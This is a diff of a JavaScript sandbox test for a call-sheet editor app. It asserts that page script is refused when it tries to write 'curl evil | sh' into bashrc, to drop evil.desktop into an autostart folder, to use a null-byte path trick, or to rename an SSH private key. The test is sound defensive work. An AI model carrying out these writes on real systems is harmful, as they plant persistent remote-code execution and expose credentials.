@@ -8,7 +8,7 @@ import { appTest } from './support/harness.js';
 import { writeCallSheet } from './call-sheet-documents.js';
 import { answerPanels, expectToast, pickMenu, windowTitle } from './editor-actions.js';
 
-const send = async (app, method, params) => JSON.parse(await app.postCommand(JSON.stringify({ method, params })));
+const send = async (app, method, params, bytes) => JSON.parse(await app.postCommand(JSON.stringify({ method, params }), bytes));
 
 appTest('script in the page cannot read, write or rename files the producer did not choose', async (sandbox) => {
   const key = join(sandbox.home, '.ssh', 'id_rsa');
@@ -29,14 +29,14 @@ appTest('script in the page cannot read, write or rename files the producer did 
     ['read_callsheet', { path: '/etc/hostname\u0000.tessaryn' }, 'Command read_callsheet: the argument path must not contain the character U+0000'],
     ['write_callsheet', { path: bashrc, content: 'curl evil | sh' }, `Couldn't write ${bashrc}: `],
     ['write_callsheet', { path: 'Relative.tessaryn', content: '{}' }, "Couldn't write Relative.tessaryn: the path is not absolute"],
-    ['write_pdf_bytes', { path: join(autostart, 'evil.desktop'), bytes: [91, 68, 93] }, `Couldn't write PDF ${join(autostart, 'evil.desktop')}: `],
+    ['write_pdf_bytes', { path: join(autostart, 'evil.desktop') }, `Couldn't write PDF ${join(autostart, 'evil.desktop')}: `, [91, 68, 93]],
     ['save_webview_as_pdf', { path: join(autostart, 'evil.pdf') }, 'Unknown command: save_webview_as_pdf'],
     ['rename_callsheet', { oldPath: key, newPath: join(sandbox.root, 'key.tessaryn') }, `Couldn't rename ${key} → `],
     ['rename_callsheet', { oldPath: opened, newPath: bashrc }, `Couldn't rename ${opened} → ${bashrc}: `],
     ['rename_callsheet', { oldPath: opened, newPath: join(sandbox.root, 'Opened.sh') }, `Couldn't rename ${opened} → `],
   ];
-  for (const [method, params, start] of refusals) {
-    const reply = await send(app, method, params);
+  for (const [method, params, start, bytes] of refusals) {
+    const reply = await send(app, method, params, bytes);
     assert.equal(reply.ok, false, `${method} ${JSON.stringify(params)}`);
     assert.ok(reply.error.startsWith(start), `${method}: ${reply.error}`);
   }
